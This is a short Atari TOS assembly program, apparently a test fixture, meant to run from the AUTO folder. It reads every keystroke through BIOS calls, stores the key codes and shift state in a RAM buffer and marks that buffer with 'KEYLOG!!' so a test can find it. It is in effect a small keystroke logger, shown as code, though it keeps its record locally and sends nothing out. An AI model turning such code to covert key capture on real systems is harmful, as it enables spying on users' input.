| A TOS program for the AUTO folder: records every key that Bconin returns (scan code in bits
| 16-23, character in bits 0-7) as a long in `keys`, after the marker and the count that a test
| finds in RAM, and keeps the shift state (Kbshift) in `shift` while no key waits. The marker is
| written when the program runs, so that no copy of the file in a disk buffer carries it. Never
| returns.
    .text
start:
    lea     marker(%pc), %a2
    move.l  #0x4B45594C, (%a2)+  | "KEYL"
    move.l  #0x4F472121, (%a2)   | "OG!!"
    lea     count(%pc), %a3
    lea     keys(%pc), %a4
    lea     shift(%pc), %a5
next_key:
    move.w  #-1, -(%sp)
    move.w  #11, -(%sp)         | Kbshift(-1)
    trap    #13
    addq.l  #4, %sp
    move.w  %d0, (%a5)
    move.w  #2, -(%sp)
    move.w  #1, -(%sp)          | Bconstat(2)
    trap    #13
    addq.l  #4, %sp
    tst.w   %d0
    beq.s   next_key
    move.w  #2, -(%sp)
    move.w  #2, -(%sp)          | Bconin(2)
    trap    #13
    addq.l  #4, %sp
    cmp.w   #1000, (%a3)
    bcc.s   next_key
    move.l  %d0, (%a4)+
    addq.w  #1, (%a3)
    bra.s   next_key
    .even
marker:
    .ascii  "keylog.."
count:
    .short  0
keys:
    .space  4000
shift:
    .short  0
